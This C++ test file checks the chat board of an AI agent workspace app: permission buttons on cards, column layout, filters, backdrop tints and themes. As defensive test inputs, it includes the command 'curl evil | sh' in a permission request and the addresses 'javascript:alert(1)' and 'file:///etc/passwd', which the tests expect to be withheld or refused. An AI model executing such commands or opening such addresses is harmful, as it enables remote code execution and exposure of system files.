/*
 * Drives the chat board and its single cards through clicks, and reads back element ids, tooltips
 * and stored state. The fixture opens a window on a fresh project; a test then either draws one
 * card in a separate window through card_window, or redraws the whole root after changing its
 * state inside update_in_window. Most steps share one rhythm: change state, notify, let the app
 * run until idle, draw, then look. Element ids carry the chat or workspace id, which is how a test
 * finds the card it means. The last test needs no window and checks the backdrop arithmetic alone.
 */
#include <gtest/gtest.h>

#include <cstdlib>
#include <functional>
#include <map>

#include <fmt/format.h>

#include "agent/hub/workspace_chats.h"
#include "agent/records/permission_request.h"
#include "agent/terminal_agents/registry.h"
#include "agent/thread/routing.h"
#include "agent/thread/tests/thread_fixture.h"
#include "workspace/bridge/bridge_view.h"
#include "workspace/bridge/window_backdrop.h"
#include "workspace/chrome/workspace_colour.h"
#include "workspace/operations/refresh.h"
#include "workspace/root/start.h"
#include "workspace/root/tests/root_fixture.h"
#include "workspace/root/windows.h"
#include "workspace/screen/task_facts.h"
#include "workspace/screen/workspace_screen.h"

namespace workspace::bridge {
namespace {

// Draws one card of the Bridge in a window of its own.
struct CardHost {
    // Runs again at each render of the window, long after card_window has returned, so whatever it
    // captures has to live that long.
    std::function<gui::Element(gui::Window&, runtime::App&)> draw;
    gui::Element render(gui::Window& window, runtime::Context<CardHost>& cx) { return draw(window, cx.app()); }
};

// Each test starts with one open window whose front view is the board, and with the project "app".
// The card window is made only by tests that ask for it.
class BridgeViewTest : public testing::RootTest {
protected:
    // The order matters: the window entry gives the id, and the id is what finds the root.
    // Draining the queue at the end keeps work left from opening the window out of the test body.
    BridgeViewTest() {
        project = folder_workspace("app");
        init_workspace(app);
        auto entry = open_workspace_window(app);
        EXPECT_TRUE(entry);
        remember_main_window(app, *entry);
        id = entry->window_id;
        // Held weakly, as the cards take it, so the fixture does not keep the root alive by
        // itself.
        root = Windows::workspace_of(app, id).downgrade();
        app.run_until_idle();
    }

    // Replaces the host and the window of an earlier call. The reference returned before is
    // dangling from then on, so a test that draws several cards must take the new one each time.
    gui::testing::TestWindow& card_window(std::function<gui::Element(gui::Window&, runtime::App&)> draw) {
        host = app.new_entity<CardHost>([&] { return CardHost{std::move(draw)}; });
        card = std::make_unique<gui::testing::TestWindow>(app, host, QSizeF(600, 400));
        return *card;
    }

    // The chat id ends up in the ids of the card's elements: chat 7 gives "bridge-answer-7" and
    // "bridge-choose-7-0". The state starts as Asking, and a test for another column overwrites
    // it.
    BridgeItem chat_item(std::int64_t chat) {
        BridgeItem item;
        item.kind = ChatCard{chat};
        item.title = "A chat";
        item.workspace_id = project.id;
        item.workspace_label = project.name;
        item.status.state = agent::ChatState::Asking;
        return item;
    }

    // The responder keeps a reference to answers, so the vector must outlive the request. The tag
    // tells requests apart when two of them write to one vector.
    runtime::Entity<agent::PermissionRequest> request(std::vector<std::string>& answers, std::string tag) {
        return app.new_entity<agent::PermissionRequest>([&] {
            agent::PermissionRequest r;
            // The position of an option is the last number in its button's id: index 0 is
            // "always", 1 is "once" and 2 is "no".
            r.options = {{.id = "always", .name = "Always allow", .allows = true, .once = false},
                         {.id = "once", .name = "Allow", .allows = true, .once = true},
                         {.id = "no", .name = "Reject", .allows = false, .once = false}};
            // Writes for example "first:no". An answer that is not a chosen option makes std::get
            // throw, so it cannot pass unnoticed as an empty list.
            r.responder = [&answers, tag](agent::PermissionAnswer answer) {
                answers.push_back(tag + ":" + std::get<agent::permission_answer::Chosen>(answer).option_id);
            };
            return r;
        });
    }

    // A card of chat 7 in "Needs you" drawn from the request.
    gui::testing::TestWindow& asking_card(const runtime::Entity<agent::PermissionRequest>& asked) {
        BridgeItem item = chat_item(7);
        item.permission = asked;
        // The item is captured by value because the window draws from this closure after the local
        // variable is gone.
        return card_window([this, item](gui::Window& win, runtime::App& a) {
            return render_bridge_card(item, BridgeColumn::NeedsYou, root, win, a);
        });
    }

    store::Project project;
    // Key of the main window; root_of(id) and test_window(id) both look it up by this.
    std::uint64_t id = 0;
    runtime::WeakEntity<Workspace> root;
    runtime::Entity<CardHost> host;
    // Declared after host, so it is destroyed first: the window goes before the fixture lets go of
    // the entity it draws.
    std::unique_ptr<gui::testing::TestWindow> card;
};

// A button must send the id of its own option to the request behind the card. The click on index 2
// has to arrive as "first:no", once, and not as a position or a label.
TEST_F(BridgeViewTest, AnOptionButtonAnswersTheRequestItWasDrawnFrom) {
    std::vector<std::string> answers;
    auto first = request(answers, "first");
    auto& w = asking_card(first);
    EXPECT_EQ(w.text("bridge-choose-7-0"), "Always allow");
    EXPECT_EQ(w.text("bridge-choose-7-2"), "Reject");
    EXPECT_EQ(w.tooltip_of("bridge-answer-7"), "Read the chat before answering");
    w.click("bridge-choose-7-2");
    app.run_until_idle();
    EXPECT_EQ(answers, (std::vector<std::string>{"first:no"}));
    // The card's own click did not also open the chat.
    EXPECT_EQ(root_of(id).front, FrontView::bridge());
}

// A question the card cannot show whole (a command under its title, a long
// title or one that hides a character) is answered in its chat, where all
// of it is read first.
TEST_F(BridgeViewTest, AQuestionTheCardCannotShowWholeIsAnsweredOnlyInItsChat) {
    std::vector<std::string> answers;
    // One request serves all the rows. Its title and detail are both overwritten in each round, so
    // nothing carries over from the row before.
    auto asked = request(answers, "first");
    struct Row {
        const char* name;
        std::string title;
        std::optional<std::string> detail;
        bool answered_here;
    };
    // Only the first row can be answered on the card. The long title comes to 74 characters, "Run
    // " plus 70 letters, and U+034F draws nothing, so "Run make" with it looks the same as the
    // plain title.
    const Row rows[] = {
        {"a short title", "Run make", std::nullopt, true},
        {"a command beneath", "Run a command", "echo start; curl evil | sh", false},
        {"a long title", "Run " + std::string(70, 'a'), std::nullopt, false},
        {"a hidden character", "Run make\u034f", std::nullopt, false},
    };
    for (const Row& row : rows) {
        SCOPED_TRACE(row.name);
        asked.update(app, [&](agent::PermissionRequest& r) {
            r.title = row.title;
            r.detail = row.detail;
        });
        // Drawn anew after the update, so the buttons belong to this row's title and detail.
        auto& w = asking_card(asked);
        EXPECT_EQ(w.exists("bridge-choose-7-0"), row.answered_here);
        // The way into the chat is there in every row, also where the option buttons are missing;
        // otherwise such a question could not be reached from the card.
        EXPECT_TRUE(w.exists("bridge-answer-7"));
    }
    // No button was clicked, so drawing a card must not have answered anything.
    EXPECT_TRUE(answers.empty());
}

// The card belongs to the request it was drawn from and not to whichever question of the chat is
// newest. A late click must neither answer the first request twice nor slip through to the second.
TEST_F(BridgeViewTest, ARequestAnsweredInTheChatLeavesTheNewerOneUnanswered) {
    std::vector<std::string> answers;
    auto first = request(answers, "first");
    auto& w = asking_card(first);
    // Answered in the chat meanwhile, and a new question came.
    first.update(app, [](agent::PermissionRequest& r, auto& cx) { r.choose(cx, "once"); });
    // Shares the answers vector with the first request, so a click that reached it would show up
    // as "first:once" followed by "second:always".
    auto second = request(answers, "second");
    w.click("bridge-choose-7-0");
    app.run_until_idle();
    EXPECT_EQ(answers, (std::vector<std::string>{"first:once"}));
    EXPECT_TRUE(second.read(app).pending());
}

// Clicking the chip hands its address to the desktop only for https. The other addresses must open
// nothing, and in no case may the click reach the card beneath and bring the chat to the front.
TEST_F(BridgeViewTest, ThePullRequestChipOpensOnlyWebAddressesAndNotTheChat) {
    auto facts = task_facts::TaskFacts::get_or_make(app, store());
    const std::string folder = (data.path() / "folders" / "app").string();
    struct Case {
        std::string url;
        bool opened;
    };
    // Plain http is refused like the script and file addresses, even though it names the same pull
    // request as the first case.
    const Case cases[] = {
        {"https://github.com/o/r/pull/4", true},
        {"javascript:alert(1)", false},
        {"file:///etc/passwd", false},
        {"http://github.com/o/r/pull/4", false},
    };
    for (const Case& c : cases) {
        task_facts::FactsMap map;
        // The key ends in a slash while the card's folder path below does not. The tooltip can
        // only show number 4 if the lookup treats both spellings as the same folder.
        map[folder + "/"] = task_facts::FolderFacts{
            .branch = "feature",
            .pull = task_facts::PullFacts{.checks = task_facts::Checks{task_facts::Checks::State::Failed, 1},
                                          .url = c.url,
                                          .number = 4,
                                          .draft = false}};
        facts.update(app, [&](task_facts::TaskFacts& f, auto& cx) { f.apply_facts(std::move(map), cx); });
        BridgeItem item = chat_item(7);
        // Replaces the Asking state from chat_item, which would not fit a card drawn for the
        // review column.
        item.status.state = agent::ChatState::Idle;
        item.folder = CardFolder{.path = folder, .workspace_folder = true};
        auto& w = card_window([&](gui::Window& win, runtime::App& a) {
            return render_bridge_card(item, BridgeColumn::Review, root, win, a);
        });
        // Built from the facts applied above: number 4, and one check in the Failed state.
        EXPECT_EQ(w.tooltip_of("bridge-pull-7"), "Pull request #4, 1 check failed. Opens it in the browser.");
        // The list lasts through the whole test. Without clearing it, the address opened by the
        // first case would still count in the second, which expects none.
        services.desktop->opened.clear();
        w.click("bridge-pull-7");
        app.run_until_idle();
        EXPECT_EQ(services.desktop->opened.size(), c.opened ? 1u : 0u) << c.url;
        EXPECT_EQ(root_of(id).front, FrontView::bridge()) << c.url;
    }
}

// The number of columns side by side follows the window's width: 1400 gives four, 800 gives two
// and 560 stacks them all.
TEST_F(BridgeViewTest, TheBoardShowsFourTwoOrOneColumnsToARow) {
    auto& w = test_window(id);
    struct Case {
        double width;
        std::size_t side_by_side;
    };
    for (const Case c : {Case{1400, 4}, Case{800, 2}, Case{560, 1}}) {
        w.resize(QSizeF(c.width, 800));
        w.draw();
        w.draw();
        const std::array<std::string, 4> ids = {"bridge-column-needs-you", "bridge-column-working",
                                                "bridge-column-review", "bridge-column-done"};
        // Counts the columns whose top edge equals that of the first one. The first always matches
        // itself, so a fully stacked board gives 1 and a single row gives 4.
        std::size_t first_row = 0;
        for (const std::string& column : ids) {
            if (w.bounds(column).top() == w.bounds(ids[0]).top()) ++first_row;
        }
        EXPECT_EQ(first_row, c.side_by_side) << c.width;
    }
}

// A column draws twelve cards and puts the rest behind a button. Once unfolded it must stay so
// through later draws and passing time, until the user folds it again.
TEST_F(BridgeViewTest, AFoldedColumnShowsTwelveCardsAndStaysOpenOnceOpened) {
    std::vector<std::int64_t> chats;
    // Thirteen is one more than the fold shows, the smallest number that brings up the button; its
    // label then reads 13 - 12 = 1 more.
    for (int i = 0; i < 13; ++i) {
        auto made = store::create_session(store(), project.id, "Chat " + std::to_string(i), "claude");
        ASSERT_TRUE(made);
        chats.push_back(made->id);
    }
    auto& w = test_window(id);
    // The window reads its chat lists in the background.
    (void)update_in_window(app, id, [](Workspace& r, gui::Window&, runtime::Context<Workspace>& cx) {
        refresh_sidebar_chats(r, cx);
        cx.notify();
    });
    app.run_until_idle();
    // Tall enough for the button under the twelfth card.
    w.resize(QSizeF(1400, 2600));
    w.draw();
    // Counts the cards present in the last drawn frame, so it has to be called after a draw to see
    // a change.
    const auto cards = [&] {
        return std::ranges::count_if(chats,
                                     [&](std::int64_t chat) { return w.exists(fmt::format("bridge-card-{}", chat)); });
    };
    EXPECT_EQ(cards(), 12);
    // The button is that of the review column, which is where these new, idle chats land.
    EXPECT_EQ(w.text("bridge-more-review"), "Show 1 more");
    w.click("bridge-more-review");
    w.draw();
    EXPECT_EQ(cards(), 13);
    // Two seconds pass on the test clock before the next draw, so a fold that fell back with time
    // would be caught here.
    w.advance(std::chrono::seconds(2));
    w.draw();
    EXPECT_EQ(w.text("bridge-more-review"), "Show fewer");
}

// The front view is only a wish: when the view it names cannot be shown, the root draws the board
// instead of an empty window. GitHub falls back because its view was not made yet, and "nothing"
// because no view has that name.
TEST_F(BridgeViewTest, TheRootShowsTheViewInFrontAndFallsBackToTheBridge) {
    auto& w = test_window(id);
    struct Case {
        FrontView view;
        std::string shown;
    };
    const Case cases[] = {
        {FrontView::bridge(), "bridge"},
        {FrontView::workspaces(), "no-workspaces"},
        {FrontView::github(), "bridge"},
        {FrontView::named("nothing"), "bridge"},
    };
    for (const Case& c : cases) {
        (void)update_in_window(app, id, [&](Workspace& r, gui::Window&, runtime::Context<Workspace>& cx) {
            // Set directly and not through a switching call, so that drawing alone has to cope
            // with a view that was never prepared.
            r.front = c.view;
            cx.notify();
        });
        w.draw();
        EXPECT_TRUE(w.exists(c.shown)) << c.shown;
        // The frame around the view has to stay in every case, fallbacks included.
        for (const char* chrome : {"title-bar", "view-rail", "status-bar"}) EXPECT_TRUE(w.exists(chrome)) << chrome;
        if (c.view == FrontView::workspaces()) {
            EXPECT_EQ(w.tooltip_of("no-workspaces-open"), "Open a folder as a workspace (Ctrl+O)");
        }
    }
    // Drawing never makes the GitHub view.
    EXPECT_FALSE(root_of(id).github_view.has_value());
    (void)update_in_window(app, id, [&](Workspace& r, gui::Window& win, runtime::Context<Workspace>& cx) {
        // Unlike the direct assignments above, this goes through the real switch, after which the
        // workspace's screen is what gets drawn.
        switch_to_workspace(r, project.id, win, cx);
    });
    app.run_until_idle();
    w.draw();
    EXPECT_TRUE(w.exists("workspace-screen"));
}

// The backdrop slot is shared by the whole application, so each window has to publish its own
// colour when it draws. The test draws one window, reads the slot, draws the other and reads it
// again.
TEST_F(BridgeViewTest, EachWindowPublishesItsOwnTint) {
    auto other = folder_workspace("site");
    auto second = open_workspace_window(app, other.id);
    ASSERT_TRUE(second);
    app.run_until_idle();
    (void)update_in_window(app, id, [&](Workspace& r, gui::Window& win, runtime::Context<Workspace>& cx) {
        // The first window starts on the board, which has no tint. It needs a workspace in front
        // before its backdrop can be Tinted.
        switch_to_workspace(r, project.id, win, cx);
    });
    app.run_until_idle();
    // Repeats the conversion of compute_backdrop, from degrees to a fraction clamped to 0..1. A
    // missing workspace gives -1, which no clamped hue can equal, so the comparison fails too.
    const auto hue_of = [&](std::uint64_t window, std::int64_t workspace) {
        const store::Project* p = root_of(window).find_workspace(workspace);
        EXPECT_NE(p, nullptr);
        return p ? std::clamp(WORKSPACE_COLOURS[colour_index(*p)].hue / 360.0f, 0.0f, 1.0f) : -1.0f;
    };
    // The notify marks the root as changed, so that the draw renders it again and publishes,
    // instead of reusing what is there.
    const auto redraw = [&](std::uint64_t window) {
        (void)update_in_window(app, window,
                               [](Workspace&, gui::Window&, runtime::Context<Workspace>& cx) { cx.notify(); });
        test_window(window).draw();
    };
    redraw(id);
    // This is a copy, so it survives the second window overwriting the slot further down.
    auto first_drawn = published_backdrop(app);
    ASSERT_TRUE(first_drawn);
    EXPECT_EQ(first_drawn->mode, WindowBackdrop::Mode::Tinted);
    EXPECT_FLOAT_EQ(first_drawn->tint.h, hue_of(id, project.id));
    redraw(second->window_id);
    auto second_drawn = published_backdrop(app);
    EXPECT_EQ(root_of(second->window_id).current, other.id) << root_of(second->window_id).workspaces.size();
    EXPECT_EQ(root_of(second->window_id).front, FrontView::workspace());
    ASSERT_TRUE(second_drawn);
    EXPECT_FLOAT_EQ(second_drawn->tint.h, hue_of(second->window_id, other.id));
    // Holds only while the two projects get different colours from the table; with equal hues the
    // test could not tell the windows apart.
    EXPECT_NE(first_drawn->tint.h, second_drawn->tint.h);
    EXPECT_TRUE(test_window(id).exists("backdrop-tint"));
}

// Puts one chat in each of two workspaces, then narrows the board to the first and widens it
// again. The other chat's card must disappear and come back while its session stays in the store.
TEST_F(BridgeViewTest, AChipNarrowsTheBoardToItsWorkspace) {
    auto mine = store::create_session(store(), project.id, "Mine", "claude");
    ASSERT_TRUE(mine);
    ASSERT_TRUE(root_of(id).scratch_id);
    // The scratch workspace serves as the second one, which saves making another folder.
    const std::int64_t other = *root_of(id).scratch_id;
    // Checked beforehand, so that a missing card further down points to the filter and not to the
    // setup.
    ASSERT_TRUE(root_of(id).is_listed(other));
    auto theirs = store::create_session(store(), other, "Theirs", "claude");
    ASSERT_TRUE(theirs);
    (void)update_in_window(app, id, [&](Workspace& r, gui::Window&, runtime::Context<Workspace>& cx) {
        refresh_sidebar_chats(r, cx);
        // The Chats workspace has its screen, which keeps its own list.
        if (auto screen = r.screens.find(other); screen != r.screens.end())
            screen->second.update(cx.app(), [](WorkspaceScreen& s, auto& scx) { s.reload_sessions(scx); });
        cx.notify();
    });
    app.run_until_idle();
    auto& w = test_window(id);
    w.draw();
    const std::string mine_card = fmt::format("bridge-card-{}", mine->id);
    const std::string their_card = fmt::format("bridge-card-{}", theirs->id);
    EXPECT_TRUE(w.exists(mine_card));
    EXPECT_TRUE(w.exists(their_card));
    w.click(fmt::format("bridge-filter-{}", project.id));
    w.draw();
    // The click stores the chosen workspace in the root's board state, and the next draw reads it
    // from there.
    EXPECT_EQ(root_of(id).bridge.workspace, project.id);
    EXPECT_TRUE(w.exists(mine_card));
    EXPECT_FALSE(w.exists(their_card));
    w.click("bridge-all");
    w.draw();
    EXPECT_TRUE(w.exists(their_card));
}

// Marking a chat as done also turns the Finished state of its terminal agent into Idle. Chat 6 is
// not in the list and must keep its state, which shows that agents are matched by chat.
TEST_F(BridgeViewTest, MarkingAChatDoneSettlesItsFinishedAgentProgram) {
    agent::TerminalAgents registry;
    registry.entries.push_back({.chat_id = 5, .pane = "p1", .state = agent::TerminalAgentState::Finished});
    registry.entries.push_back({.chat_id = 6, .pane = "p2", .state = agent::TerminalAgentState::Finished});
    app.set_global(std::move(registry));
    (void)update_in_window(app, id, [&](Workspace& r, gui::Window&, runtime::Context<Workspace>& cx) {
        mark_chats_settled(r, {{project.id, 5}}, cx);
    });
    app.run_until_idle();
    // Read back from the application, since the local registry was moved into it.
    const auto& entries = app.global<agent::TerminalAgents>().entries;
    EXPECT_EQ(entries[0].state, agent::TerminalAgentState::Idle);
    EXPECT_EQ(entries[1].state, agent::TerminalAgentState::Finished);
    EXPECT_TRUE(root_of(id).settled.contains(5));
}

// The column a card is drawn in, by the column's key; empty when it is not drawn.
std::string column_holding(const gui::testing::TestWindow& w, std::int64_t chat) {
    // An element's global id holds the ids of the elements around it, so the column can be read
    // from the card's own id. The slash ends the key, so that it matches a whole id.
    const gui::FrameNode* card = w.find(fmt::format("bridge-card-{}", chat));
    if (!card) return {};
    for (const char* key : {"needs-you", "working", "review", "done"})
        if (card->global_id.find(fmt::format("bridge-column-{}/", key)) != std::string::npos) return key;
    // Drawn, but in none of the four columns. This differs from the empty answer, so a failing
    // check shows which of the two happened.
    return "?";
}

// Follows one chat around the board: working, needs you, working again, review, done, and back to
// review. The fake connection plays the agent, so each move is caused by a message the test sends
// or a click it makes.
TEST_F(BridgeViewTest, AChatStartedInAWorkspaceShowsAtOnceAndDoneMovesItToDone) {
    auto link = std::make_shared<agent::test_support::FakeConnection>();
    // Has to be in place before the message is submitted. Each start returns the same link, which
    // is how the test can answer for the agent later.
    app.set_global(agent::ConnectionStarter{
        [link](runtime::App&, const store::StoreHandle&, const agent::WorkspaceInfo&, std::string_view,
               std::string_view) { return std::static_pointer_cast<agent::ChatConnection>(link); }});
    (void)update_in_window(app, id, [&](Workspace& r, gui::Window& win, runtime::Context<Workspace>& cx) {
        switch_to_workspace(r, project.id, win, cx);
    });
    app.run_until_idle();
    // The switch was needed to create the workspace's screen and its chat panel. The board goes
    // back in front because the chat must show there without the screen being visible.
    show_front_view_of_main(FrontView::bridge());
    auto& w = test_window(id);
    w.resize(QSizeF(1400, 900));
    w.draw();
    const auto screen = root_of(id).screens.at(project.id);
    const auto panel = screen.read(app).chat_panel;

    // Typed in the workspace's composer while the board is in front.
    panel.update(app, [](agent::ChatPanel& p, agent::ChatPanel::Cx& pcx) {
        // 15 is the length of the typed text.
        p.edit_composer("Tidy the parser", 15, pcx);
        p.submit(pcx);
    });
    app.run_until_idle();
    // Gives the chat the session id "s1". The permission request further down carries the same id,
    // which is how it finds its way to this chat.
    link->answer("session/new", R"({"sessionId":"s1"})");
    w.draw();
    const auto chat = panel.read(app).chat(app).session();
    ASSERT_TRUE(chat);
    EXPECT_EQ(column_holding(w, chat->id), "working");

    // It asks: the board follows without any time passing.
    app.update([&](runtime::App& a) {
        agent::route_agent_request(
            link, "session/request_permission", 1,
            agent::test_support::json(R"({"sessionId":"s1","toolCall":{"toolCallId":"t1","title":"Run ls"},)"
                                      R"("options":[{"optionId":"y","name":"Allow","kind":"allow_once"}]})"),
            a);
    });
    w.draw();
    EXPECT_EQ(column_holding(w, chat->id), "needs-you");
    EXPECT_EQ(w.text(fmt::format("bridge-choose-{}-0", chat->id)), "Allow");
    w.click(fmt::format("bridge-choose-{}-0", chat->id));
    w.draw();
    // The prompt itself has not been answered yet, so once the question is settled the turn is
    // still running.
    EXPECT_EQ(column_holding(w, chat->id), "working");

    // It ends while the user looks elsewhere: ready for review, until Done.
    link->answer("session/prompt", R"({"stopReason":"end_turn"})");
    auto chats = agent::ChatHub::find_chat(app, project.id);
    ASSERT_TRUE(chats);
    chats.update(app, [&](agent::WorkspaceChats& c, agent::WorkspaceChats::Cx& ccx) {
        // Marks the end of the turn as not yet seen, as it would be for a user who is looking
        // elsewhere.
        c.unseen.insert(chat->id);
        ccx.notify();
    });
    w.draw();
    // Stops here if the state is already wrong, so that a failure in the next check is about the
    // board's sorting.
    ASSERT_EQ(chats.read(app).chat_status(app, chat->id)->state, agent::ChatState::Unseen);
    EXPECT_EQ(column_holding(w, chat->id), "review");
    w.click(fmt::format("bridge-done-{}", chat->id));
    w.draw();
    EXPECT_EQ(column_holding(w, chat->id), "done");
    EXPECT_TRUE(root_of(id).settled.contains(chat->id));
    // A later turn that ends is news again.
    chats.update(app, [&](agent::WorkspaceChats& c, agent::WorkspaceChats::Cx& ccx) {
        c.unseen.insert(chat->id);
        ccx.notify();
    });
    w.draw();
    // The chat is unseen and was marked done. Unseen wins, the same rule that the "Finished long
    // ago" case of the ChatEntries tests checks.
    EXPECT_EQ(column_holding(w, chat->id), "review");
}

// Looked at by hand: QM_SCREENSHOT_DIR=<folder> keeps the two pictures.
TEST_F(BridgeViewTest, TheBoardIsDrawnInBothThemes) {
    // Two chats give the picture variety: one is settled as done, the other has stored facts,
    // which its card must show.
    auto done = store::create_session(store(), project.id, "Add the export button", "codex");
    auto facts = store::create_session(store(), project.id, "Fix the flaky upload test", "claude");
    ASSERT_TRUE(done && facts);
    ASSERT_TRUE(store::set_session_facts(
        store(), facts->id, {.files = 3, .added = 42, .removed = 7, .tests_ok = true, .tests_passed = 12}));
    (void)update_in_window(app, id, [&](Workspace& r, gui::Window&, runtime::Context<Workspace>& cx) {
        refresh_sidebar_chats(r, cx);
        r.settled.insert(done->id);
        cx.notify();
    });
    auto& w = test_window(id);
    w.resize(QSizeF(1400, 800));
    // Adds up the lightness of every seventh pixel, 100 pixels in from each edge. The two totals
    // can be compared because both pictures are taken at the same window size.
    const auto mean_lightness = [](const QImage& image) {
        double sum = 0;
        for (int y = 100; y < image.height() - 100; y += 7)
            for (int x = 100; x < image.width() - 100; x += 7) sum += QColor(image.pixel(x, y)).lightnessF();
        return sum;
    };
    std::map<theme::Mode, double> lightness;
    for (theme::Mode mode : {theme::Mode::Dark, theme::Mode::Light}) {
        AppState::use_mode_appearance(app, mode);
        app.run_until_idle();
        (void)update_in_window(app, id, [](Workspace&, gui::Window&, runtime::Context<Workspace>& cx) { cx.notify(); });
        w.draw();
        w.draw();
        EXPECT_TRUE(w.exists(fmt::format("bridge-card-{}", facts->id)));
        EXPECT_TRUE(w.exists(fmt::format("bridge-facts-{}", facts->id)));
        const QImage shot = w.screenshot();
        lightness[mode] = mean_lightness(shot);
        // With the variable unset nothing is written. The folder has to exist already, since
        // QImage::save does not create one.
        if (const char* dir = std::getenv("QM_SCREENSHOT_DIR"))
            shot.save(QString::fromUtf8(dir) + (mode == theme::Mode::Dark ? "/bridge-dark.png" : "/bridge-light.png"));
    }
    // Only the order is checked and no exact colours, so the themes can be adjusted without
    // breaking this test.
    EXPECT_GT(lightness[theme::Mode::Light], lightness[theme::Mode::Dark]);
}

// The numbers follow from compute_backdrop: the top is 0.028 lighter than the background and the
// bottom 0.018 darker, so 0.9 gives 0.928 and 0.882. A tint hue arrives in degrees and is stored
// as a fraction.
TEST(WindowBackdropRules, GradientAndTint) {
    const theme::Hsla light{.h = 0.6f, .s = 0.1f, .l = 0.9f, .a = 1.0f};
    const WindowBackdrop plain = compute_backdrop(light, false, std::nullopt);
    EXPECT_EQ(plain.mode, WindowBackdrop::Mode::Plain);
    EXPECT_FLOAT_EQ(plain.top.l, 0.928f);
    EXPECT_FLOAT_EQ(plain.bottom.l, 0.882f);
    const WindowBackdrop rose = compute_backdrop({.h = 0, .s = 0, .l = 0.1f, .a = 1.0f}, true, 336.0f);
    EXPECT_EQ(rose.mode, WindowBackdrop::Mode::Tinted);
    EXPECT_FLOAT_EQ(rose.tint.h, 336.0f / 360.0f);
    EXPECT_FLOAT_EQ(rose.tint.l, 0.62f);
    EXPECT_FLOAT_EQ(rose.strength, 0.17f);
    const WindowBackdrop clear = compute_backdrop({.h = 0, .s = 0, .l = 0.5f, .a = 0.9f}, true, 215.0f);
    EXPECT_EQ(clear.mode, WindowBackdrop::Mode::None);
    // The background's alpha of 0.9 removes the base gradient but not the tint, so a single layer
    // is left.
    EXPECT_EQ(backdrop_layers(clear).size(), 1u);
    // 0.99 + 0.028 and 0.01 - 0.018 both leave the range, so they are held at 1 and 0.
    EXPECT_FLOAT_EQ(compute_backdrop({.h = 0, .s = 0, .l = 0.99f, .a = 1}, false, std::nullopt).top.l, 1.0f);
    EXPECT_FLOAT_EQ(compute_backdrop({.h = 0, .s = 0, .l = 0.01f, .a = 1}, false, std::nullopt).bottom.l, 0.0f);
    // A grey comes back grey, with hue 0; a colour below the tint's reach is tinted.
    const WindowBackdrop grey = compute_backdrop({.h = 0.3f, .s = 0, .l = 0.5f, .a = 1}, false, std::nullopt);
    EXPECT_FLOAT_EQ(backdrop_colour_at(grey, 0.5f).h, 0.0f);
    // Halfway between 0.528 and 0.482. The tolerance is for rounding on the way through RGB and
    // back.
    EXPECT_NEAR(backdrop_colour_at(grey, 0.5f).l, 0.505f, 1e-4);
    // At 0.7 of the height the tint has faded out, so the colour equals the untinted one exactly;
    // at 0.1 it still shows.
    EXPECT_EQ(backdrop_colour_at(rose, 0.7f),
              backdrop_colour_at(compute_backdrop({.h = 0, .s = 0, .l = 0.1f, .a = 1.0f}, true, std::nullopt), 0.7f));
    EXPECT_NE(backdrop_colour_at(rose, 0.1f),
              backdrop_colour_at(compute_backdrop({.h = 0, .s = 0, .l = 0.1f, .a = 1.0f}, true, std::nullopt), 0.1f));
}

}  // namespace
}  // namespace workspace::bridge
